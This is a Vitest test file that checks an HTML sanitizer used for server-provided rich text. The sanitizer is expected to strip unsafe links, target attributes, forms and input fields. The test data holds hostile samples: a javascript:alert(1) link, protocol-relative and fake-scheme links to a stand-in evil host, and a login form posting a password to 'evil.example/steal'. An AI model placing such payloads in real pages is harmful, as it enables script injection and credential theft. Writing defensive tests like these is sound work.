// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '../../../src/widget/html_text';

const hrefs = (html: string) =>
  [...new DOMParser().parseFromString(html, 'text/html').querySelectorAll('a')].map((a) => a.getAttribute('href'));

describe('rich texts from the server', () => {
  it.each([
    { href: 'https://example.com/a', alert: 'https://example.com/a', guide: 'https://example.com/a' },
    { href: 'http://example.com/', alert: 'http://example.com/', guide: 'http://example.com/' },
    { href: '#s2', alert: '#s2', guide: '#s2' },
    { href: 'pages/center/set/privacy', alert: null, guide: 'pages/center/set/privacy' },
    { href: 'sms:10086?body=x', alert: null, guide: null },
    { href: 'tel:10086', alert: null, guide: null },
    { href: 'mailto:a@example.com', alert: null, guide: null },
    { href: 'ftp://example.com/f', alert: null, guide: null },
    { href: 'httpx://evil.example/', alert: null, guide: null },
    { href: 'javascript:alert(1)', alert: null, guide: null },
    { href: '//evil.example/', alert: null, guide: null },
  ])('a link to $href keeps $alert in an alert and $guide in the guide', ({ href, alert, guide }) => {
    const html = `<p><a href="${href}" target="_top">x</a></p>`;
    expect(hrefs(sanitizeHtml(html))).toEqual([alert]);
    expect(hrefs(sanitizeHtml(html, { relativeLinks: true }))).toEqual([guide]);
    expect(sanitizeHtml(html)).not.toContain('target');
  });

  it('drops forms and their fields, keeping the text around them', () => {
    const html =
      '<p>请登录</p><form action="https://evil.example/steal" method="post"><input type="password" name="p">' +
      '<select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.example/">提交</button></form>';
    const out = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html');
    expect(out.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0);
    expect(out.body.innerHTML).not.toContain('evil.example');
    expect(out.body.textContent).toContain('请登录');
  });
});
